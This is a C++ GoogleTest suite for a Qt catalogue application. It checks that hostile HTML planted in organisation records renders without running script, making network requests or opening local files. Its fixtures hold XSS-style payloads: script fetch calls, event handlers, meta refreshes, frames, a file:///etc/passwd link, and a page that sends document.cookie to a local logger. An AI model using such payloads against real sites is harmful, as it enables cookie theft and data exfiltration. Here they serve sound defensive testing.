// Hostile markup in the catalogue's own data, shown in the real panes of the main window: whatever an
// organisation's name or comment holds, its markup shows, its script never runs, nothing reaches the
// network but pictures, nothing outside the program's pages is opened, and only the user's own clicks
// reach the router.

#include "WebTestSupport.h"
#include "database/uDatabase.h"
#include "shell/uMain.h"
#include "shell/uMainCore.h"
#include "shell/uMainPages.h"
#include "support/FolderCopy.h"
#include "support/NginxProcess.h"
#include "support/Recorders.h"
#include "support/RecordingPrompts.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QSettings>
#include <QTemporaryDir>
#include <QTest>
#include <gtest/gtest.h>
#include <sqlite3.h>

namespace {

// Runs sql on the database file; the text of the first column of the last row (empty when none).
QString Sql(const QString& db, const QString& sql) {
    sqlite3* handle = nullptr;
    QString last;
    if (sqlite3_open(db.toUtf8().constData(), &handle) != SQLITE_OK) {
        sqlite3_close(handle);
        return QStringLiteral("(cannot open)");
    }
    sqlite3_exec(
        handle, sql.toUtf8().constData(),
        [](void* out, int n, char** values, char**) {
            if (n > 0)
                *static_cast<QString*>(out) = QString::fromUtf8(values[0] ? values[0] : "");
            return 0;
        },
        &last, nullptr);
    sqlite3_close(handle);
    return last;
}

// Every row of the organisations and their sections, for "the catalogue is unchanged".
QString CatalogueState(const QString& db) {
    return Sql(db, QStringLiteral("select group_concat(r, '|') from (select id_org || ':' || cd || ':' || "
                                  "name_org || ':' || ifnull(comment_org, '') as r from organizations "
                                  "order by id_org);")) +
           Sql(db, QStringLiteral("select count(*) from orginrazd;"));
}

// The box every payload carries: shown as markup, it proves the field's HTML reached the page.
const char kBox[] = "<div id=box style='width:40px;height:40px;background:#ff0000'></div>";

struct Payload {
    const char* name;
    QString markup;       // planted in the organisation's name and comment; L is the logger's address
    QString clickId = {}; // an element the user then clicks (a real mouse click), empty: none
};

class HostilePagesTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        const int port = NginxProcess::FreePort();
        NginxOptions options;
        options.accessLog = true;
        logger_ = new NginxProcess(
            port, "server { listen 127.0.0.1:" + std::to_string(port) + "; location / { return 200 'x'; } }",
            options);
    }
    static void TearDownTestSuite() {
        delete logger_;
        logger_ = nullptr;
    }
    void SetUp() override {
        ASSERT_TRUE(logger_->Ok()) << logger_->Error();
        ASSERT_TRUE(dir.isValid());
        folder = dir.path() + QStringLiteral("/prog/");
        CopyFolder(QStringLiteral(VELOMAR_DIST_DIR "/"), folder);
        settings =
            std::make_unique<QSettings>(dir.path() + QStringLiteral("/settings.ini"), QSettings::IniFormat);
        settings->setValue(QStringLiteral("Start Page"), 1);
        settings->setValue(QStringLiteral("StartUpdate"), 1);
        core = std::make_unique<MainCore>(
            MainCore::Options{folder, CommandLine(), settings.get(), &prompts, {}, &desktop});
        window = std::make_unique<TfMain>(*core);
        window->FormCreate();
        window->resize(1280, 900);
        window->show();
        QSignalSpy started(window->WebBrowser(), &WebPane::written);
        ASSERT_TRUE(started.wait(15000)); // the start page
    }
    void TearDown() override {
        window.reset();
        core.reset();
    }
    QString Logger() const { return QString::fromStdString(logger_->Address()); }
    QString Db() const { return folder + QStringLiteral("arch.db"); }

    // Routes address (and a posted body) as a click would, and waits for the page it shows.
    bool ShowRouted(const QString& address, const QByteArray& body = {}) {
        QSignalSpy spy(window->WebBrowser(), &WebPane::written);
        window->Pages().Routing().WebBrowserBeforeNavigate2(address, body);
        return spy.wait(15000) && spy.last().first().toBool();
    }
    bool BoxShown() {
        return Eval(*window->WebBrowser(),
                    QStringLiteral("(function () { var b = document.getElementById('box'); return !!b &&"
                                   " b.offsetWidth == 40 && getComputedStyle(b).backgroundColor =="
                                   " 'rgb(255, 0, 0)'; })()"))
            .toBool();
    }
    // A quiet while for anything a payload might still start: timers, refreshes, frames, clicks.
    void Settle() { QTest::qWait(1500); }

    static NginxProcess* logger_;
    QTemporaryDir dir;
    QString folder;
    std::unique_ptr<QSettings> settings;
    SilentPrompts prompts;
    RecordingDesktop desktop;
    std::unique_ptr<MainCore> core;
    std::unique_ptr<TfMain> window;
};

NginxProcess* HostilePagesTest::logger_ = nullptr;

// The search text as the search form sends it: each 16-bit code unit percent-escaped.
QByteArray SearchBody(const QString& text) {
    QByteArray out = "search_type=1&search_text=";
    for (const QChar c : text)
        out += QStringLiteral("%%1%%2")
                   .arg(c.unicode() >> 8, 2, 16, QLatin1Char('0'))
                   .arg(c.unicode() & 0xFF, 2, 16, QLatin1Char('0'))
                   .toUpper()
                   .toLatin1();
    return out;
}

} // namespace

TEST_F(HostilePagesTest, PlantedMarkupShowsAndNothingElseHappens) {
    const QString L = Logger();
    const QString self = QStringLiteral("document.getElementById('%1')");
    const std::vector<Payload> payloads = {
        {"script", QStringLiteral("<script>fetch('%1/script'); document.getElementById('hide').click();"
                                  "</script><a id=hide href='<idorgno>3'>x</a>")
                       .arg(L)},
        {"inline handler", QStringLiteral("<img src=nothing.gif onerror=\"fetch('%1/onerror')\">"
                                          "<body onload=\"fetch('%1/onload')\">")
                               .arg(L)},
        {"javascript: link clicked",
         QStringLiteral("<a id=js href=\"javascript:fetch('%1/js')\" "
                        "style='display:block;width:200px;height:30px'>js</a>")
             .arg(L),
         QStringLiteral("js")},
        {"refresh", QStringLiteral("<meta http-equiv=refresh content='0;url=%1/refresh'>").arg(L)},
        {"refresh to a marker",
         QStringLiteral("<meta http-equiv=refresh content='0;url=<price>%1/price'>").arg(L)},
        {"frame", QStringLiteral("<iframe src='%1/frame'></iframe><object data='%1/object'></object>"
                                 "<embed src='%1/embed'>")
                      .arg(L)},
        {"style sheet",
         QStringLiteral("<link rel=stylesheet href='%1/sheet.css'><style>@import url(%1/import.css);"
                        "@font-face { font-family: f; src: url(%1/font.woff); }"
                        " .f { font-family: f; }</style><span class=f>f</span>")
             .arg(L)},
        {"base address", QStringLiteral("<base href='%1/'><link rel=prefetch href='%1/prefetch'>"
                                        "<video src='%1/video' autoplay></video>")
                             .arg(L)},
        {"form to the site clicked",
         QStringLiteral("<form action='%1/form' method=get><input name=q value=conf>"
                        "<input id=send type=submit value=send style='width:200px;height:30px'></form>")
             .arg(L),
         QStringLiteral("send")},
        {"hide link clicked outside administrator mode",
         QStringLiteral(
             "<a id=hide href='<idorgno>3' style='display:block;width:200px;height:30px'>hide</a>"),
         QStringLiteral("hide")},
        {"file link clicked",
         QStringLiteral("<a id=file href='file:///etc/passwd' "
                        "style='display:block;width:200px;height:30px'>passwd</a>"),
         QStringLiteral("file")},
        {"planted page by price link clicked",
         QStringLiteral("<a id=evil href='<price>%1prices/evil.htm' "
                        "style='display:block;width:200px;height:30px'>price</a>")
             .arg(folder),
         QStringLiteral("evil")},
    };
    // A page planted by an update as a "logo": handed to the desktop, it would open in a browser that
    // reads local files.
    QFile evil(folder + QStringLiteral("prices/evil.htm"));
    ASSERT_TRUE(evil.open(QIODevice::WriteOnly));
    evil.write("<script>location='" + L.toUtf8() + "/evil?' + document.cookie</script>");
    evil.close();

    for (const Payload& p : payloads) {
        SCOPED_TRACE(p.name);
        const QString markup = QStringLiteral("Злодей ") + p.markup + QString::fromLatin1(kBox);
        Sql(Db(),
            QStringLiteral("update organizations set name_org = '%1', comment_org = '%1' where id_org = 1;")
                .arg(QString(markup).replace(QLatin1Char('\''), QStringLiteral("''"))));
        const QString before = CatalogueState(Db());
        const std::size_t logged = logger_->AccessLog().size();
        desktop.opened.clear();
        desktop.started.clear();

        // The search list, then the card.
        ASSERT_TRUE(ShowRouted(QStringLiteral("about:<search>"), SearchBody(QStringLiteral("Злодей"))));
        EXPECT_TRUE(BoxShown()) << "search list";
        const QString screenshots = qEnvironmentVariable("VELOMAR_SCREENSHOT_DIR");
        if (!screenshots.isEmpty() && &p == &payloads.front()) {
            Settle();
            QDir().mkpath(screenshots);
            EXPECT_TRUE(window->grab().save(screenshots + QStringLiteral("/hostile_search.png")));
        }
        if (!p.clickId.isEmpty()) {
            EXPECT_TRUE(ClickElement(*window->WebBrowser(), self.arg(p.clickId)));
        }
        Settle();
        ASSERT_TRUE(ShowRouted(QStringLiteral("about:<idorg>1")));
        EXPECT_TRUE(BoxShown()) << "card";
        if (!p.clickId.isEmpty()) {
            EXPECT_TRUE(ClickElement(*window->WebBrowser(), self.arg(p.clickId)));
        }
        Settle();

        EXPECT_EQ(logger_->AccessLog().size(), logged) << "requests reached the logger";
        EXPECT_EQ(CatalogueState(Db()), before);
        EXPECT_TRUE(desktop.opened.isEmpty()) << desktop.opened.join(QLatin1Char(' ')).toStdString();
        EXPECT_TRUE(desktop.started.isEmpty());
        EXPECT_EQ(window->WebBrowser()->url().scheme(), QStringLiteral("velomar"));
    }
}

TEST_F(HostilePagesTest, TheUsersOwnClickStillWorks) {
    // A card link and the start page's search, clicked by the user, do what they always did.
    ASSERT_TRUE(ShowRouted(QStringLiteral("about:<idorg>1")));
    WebPane& pane = *window->WebBrowser();
    QSignalSpy spy(&pane, &WebPane::written);
    ASSERT_TRUE(ClickElement(pane, QStringLiteral("document.querySelector('a[href^=\"<loadrazs>\"]')")));
    ASSERT_TRUE(spy.wait(15000));
    EXPECT_TRUE(
        Eval(pane, QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("Рундо")));
}
